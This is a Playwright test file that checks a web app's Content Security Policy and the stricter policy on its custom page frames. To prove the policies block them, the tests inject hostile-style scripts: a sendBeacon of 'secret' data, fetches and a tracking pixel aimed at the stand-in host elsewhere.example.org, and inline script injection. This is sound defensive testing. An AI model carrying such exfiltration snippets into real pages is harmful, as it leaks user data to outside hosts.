import { expect, test, type Page } from '@playwright/test';
import settings from '../src/config/generated/settings.json' with { type: 'json' };
import {
  DASHBOARD,
  TOP,
  answerOutsideHosts,
  back,
  onDashboard,
  pageRoutes,
  prepareStart,
  runUntil,
  topFrame,
  topFrameSrc,
  OPEN_LIBRARY,
  OPEN_LIBRARY_ID,
  GUTENBERG,
  NOTICE_TITLE,
} from './support.ts';

const hubOrigin = new URL(settings.linkService.baseUrl).origin;
const errorsOrigin = `https://${settings.errorReporting.host}`;

declare global {
  interface Window {
    __cspViolations?: string[];
    __inlineRan?: boolean;
    __pageScriptReachedApp?: boolean;
  }
}

interface Watch {
  violations: string[];
  readonly errorReports: number;
}

// Violations come from two places: the console line the browser prints and the DOM event,
// which also fires inside the custom pages' frames (the init script runs in every frame). The
// listener is on the window: a frame's first document may take over the window of the blank one
// before it, and the init script then ran for the blank one only.
async function watchPolicy(page: Page): Promise<Watch> {
  const { reports } = await answerOutsideHosts(page);
  const watch: Watch = {
    violations: [],
    // Session envelopes go to the same host; only an event is a report.
    get errorReports() {
      return reports.filter((r) => r.postData()?.includes('"type":"event"')).length;
    },
  };
  page.on('console', (m) => {
    if (m.text().includes('Content Security Policy')) watch.violations.push(`console: ${m.text()}`);
  });
  await page.addInitScript(() => {
    window.__cspViolations = [];
    addEventListener('securitypolicyviolation', (e) =>
      window.__cspViolations!.push(`${e.violatedDirective} ${e.blockedURI} (${location.pathname})`),
    );
  });
  return watch;
}

async function domViolations(page: Page): Promise<string[]> {
  const all: string[] = [];
  for (const frame of page.frames()) {
    all.push(...(await frame.evaluate(() => window.__cspViolations ?? []).catch(() => [])));
  }
  return all;
}

test('the built page carries the policy and the browser enforces it', async ({ page }) => {
  const watch = await watchPolicy(page);
  const response = await page.goto('/');
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  // The server sends the same policy as a header.
  expect(response?.headers()['content-security-policy']).toBe(policy);
  expect(policy).toContain("script-src 'self';");
  expect(policy).toContain(`connect-src 'self' ${hubOrigin} ${errorsOrigin};`);
  expect(policy).toContain("frame-src 'self';");

  // An injected inline script does not run, and a connection to another host is refused.
  await page.evaluate(() => {
    const s = document.createElement('script');
    s.textContent = 'window.__inlineRan = true';
    document.head.append(s);
  });
  const fetched = await page.evaluate(() =>
    fetch('https://elsewhere.example.org/x').then(
      () => 'sent',
      () => 'refused',
    ),
  );
  expect(await page.evaluate(() => window.__inlineRan)).toBeUndefined();
  expect(fetched).toBe('refused');
  // The page carries the policy twice, in its head and in the header: each copy reports.
  await expect
    .poll(async () => [...new Set(await domViolations(page))])
    .toEqual([
      expect.stringMatching(/^script-src(-elem)? inline/),
      expect.stringMatching(/^connect-src https:\/\/elsewhere\.example\.org/),
    ]);
  expect(watch.violations.length).toBeGreaterThan(0);
});

test('the app and its custom pages run under the policy without a violation', async ({ page }) => {
  const watch = await watchPolicy(page);
  // Every error report passes the 0.1 sample, so one is really sent to the ingest host.
  await prepareStart(page, {
    firstStart: true,
    ads: { latencyMs: 0, interstitialFill: true, nativeFill: true },
    random: 0.01,
  });
  await page.clock.install();
  await page.goto('/');

  // First start: the notice's HTML body, then an interstitial over the splash.
  const notice = page.getByRole('dialog', { name: NOTICE_TITLE });
  await expect(notice).toBeVisible();
  await notice.getByRole('button', { name: 'OK' }).click();
  const ad = page.getByRole('dialog', { name: 'Test Ad' });
  await runUntil(page, async () => (await ad.count()) > 0 || (await onDashboard(page)));
  if ((await ad.count()) > 0) await ad.getByRole('button', { name: 'Close ad' }).click();
  await runUntil(page, () => onDashboard(page));
  await expect(page.locator('[data-native-ad-card]')).toHaveCount(1);

  // A custom page with its picture, another page through a link, a page file and the error page.
  await page.getByTestId('dashboard-card').filter({ hasText: 'Open Library' }).click();
  await expect(topFrame(page).getByRole('heading', { name: 'Open Library' })).toBeVisible();
  await expect
    .poll(() =>
      topFrame(page)
        .locator('img')
        .first()
        .evaluate((img) => (img as HTMLImageElement).naturalWidth),
    )
    .toBeGreaterThan(0);
  await topFrame(page).getByRole('link', { name: 'Project Gutenberg' }).click();
  await expect(topFrame(page).getByRole('heading', { name: 'Project Gutenberg', exact: true })).toBeVisible();
  expect(await pageRoutes(page)).toEqual([DASHBOARD, OPEN_LIBRARY, GUTENBERG]);
  await back(page);
  await expect.poll(() => pageRoutes(page)).toEqual([DASHBOARD, OPEN_LIBRARY]);
  await topFrame(page).getByRole('link', { name: 'How borrowing works' }).click();
  await expect(topFrame(page).getByRole('heading', { name: 'How borrowing works' })).toBeVisible();
  await back(page);
  await topFrame(page)
    .locator('body')
    .evaluate((body, href) => {
      const a = body.ownerDocument.createElement('a');
      a.href = href;
      a.textContent = 'missing';
      a.id = 'missing-link';
      body.prepend(a);
    }, `tovraniV3://${OPEN_LIBRARY_ID}/missing.html`);
  await topFrame(page).locator('#missing-link').click();
  await expect.poll(() => topFrameSrc(page)).toMatch(/\/assets\/flutter_sys_tovrani_error_page\.html$/);
  await back(page);
  await expect.poll(() => pageRoutes(page)).toEqual([DASHBOARD, OPEN_LIBRARY]);

  // The About page, then an uncaught error that the error tracker sends to its ingest host.
  await page.locator(`${TOP} [aria-label="About"]`).click();
  await expect(page.getByText('VERSION 2.75.4 / 3.0.0', { exact: true })).toBeVisible();
  await page.evaluate(() => setTimeout(() => Promise.reject(new Error('csp check: unhandled rejection'))));
  await page.clock.runFor(100);
  await expect.poll(() => watch.errorReports).toBeGreaterThan(0);

  expect(await domViolations(page)).toEqual([]);
  expect(watch.violations).toEqual([]);
});

/** Starts on the dashboard and opens the Open Library page. */
async function openLibrary(page: Page) {
  await prepareStart(page);
  await page.clock.install();
  await page.goto('/');
  await runUntil(page, () => onDashboard(page));
  await page.getByTestId('dashboard-card').filter({ hasText: 'Open Library' }).click();
  await expect(topFrame(page).getByRole('heading', { name: 'Open Library' })).toBeVisible();
}

test('a page file runs under a policy of its own and reaches no outside host', async ({ page }) => {
  const watch = await watchPolicy(page);
  // Every request that gets as far as the network to a host outside; the policy stops the
  // others before they leave the page.
  const outside: string[] = [];
  await page.route(
    (url) => url.hostname !== 'localhost',
    (route) => {
      outside.push(route.request().url());
      return route.fallback();
    },
  );
  await openLibrary(page);
  const body = topFrame(page).locator('body');
  const before = outside.length;

  // What a hostile page script would try: a beacon, a fetch (also to the hub, which the app may
  // reach), a picture, an inline script and an object.
  const tried = await body.evaluate(async (b, hub) => {
    const doc = b.ownerDocument;
    const win = doc.defaultView as Window & typeof globalThis;
    win.navigator.sendBeacon('https://elsewhere.example.org/beacon', 'secret');
    const fetched = await Promise.all(
      ['https://elsewhere.example.org/x', `${hub}/collect`].map((url) =>
        win.fetch(url, { mode: 'no-cors' }).then(
          () => 'sent',
          () => 'refused',
        ),
      ),
    );
    const img = doc.createElement('img');
    img.src = 'https://elsewhere.example.org/pixel.png';
    doc.body.append(img);
    const script = doc.createElement('script');
    script.textContent = 'window.__inlineRan = true';
    doc.head.append(script);
    const object = doc.createElement('object');
    object.data = '/assets/flutter_sys_tovrani_error_page.html';
    doc.body.append(object);
    await new Promise((r) => img.addEventListener('error', r, { once: true }));
    return { fetched, inlineRan: (win as Window).__inlineRan === true };
  }, hubOrigin);
  expect(tried).toEqual({ fetched: ['refused', 'refused'], inlineRan: false });
  // Each is refused by the page's policy (and most by the header's copy of the app's as well).
  const blocked = async () =>
    (await domViolations(page)).map((v) => (v.startsWith('object-src') ? 'object-src' : v.split(' (')[0]));
  await expect
    .poll(async () => [...new Set(await blocked())].sort())
    .toEqual(
      [
        `connect-src ${hubOrigin}/collect`,
        'connect-src https://elsewhere.example.org/beacon',
        'connect-src https://elsewhere.example.org/x',
        'img-src https://elsewhere.example.org/pixel.png',
        'object-src',
        'script-src-elem inline',
      ].sort(),
    );
  expect(outside.slice(before)).toEqual([]);

  // The page's own policy, stricter than the app's.
  const policy = await topFrame(page)
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  expect(policy).toContain("default-src 'none';");
  expect(policy).toContain("connect-src 'self';");
  expect(policy).toContain("object-src 'none';");
  expect(policy).toMatch(/script-src 'none'(;|$)/);

  expect(watch.violations.length).toBeGreaterThan(0);
});

test("a script of the app's origin that gets into a page file without scripts does not run", async ({
  page,
}) => {
  await watchPolicy(page);
  // A file of the app's own origin, which the app's policy lets run.
  await page.route(`**/downloaded_assets/${OPEN_LIBRARY_ID}/probe.js`, (route) =>
    route.fulfill({
      contentType: 'text/javascript',
      body: 'window.parent.__pageScriptReachedApp = true;',
    }),
  );
  await openLibrary(page);

  const outcome = await topFrame(page)
    .locator('body')
    .evaluate(
      (body) =>
        new Promise<string>((resolve) => {
          const script = body.ownerDocument.createElement('script');
          script.src = 'probe.js';
          script.addEventListener('load', () => resolve('ran'));
          script.addEventListener('error', () => resolve('refused'));
          body.ownerDocument.head.append(script);
        }),
    );
  expect(outcome).toBe('refused');
  expect(await page.evaluate(() => window.__pageScriptReachedApp)).toBeUndefined();
  await expect
    .poll(async () => (await domViolations(page)).filter((v) => v.includes('probe.js')))
    .toEqual([expect.stringMatching(/^script-src(-elem)? http:\/\/localhost:\d+\/.*\/probe\.js/)]);
});
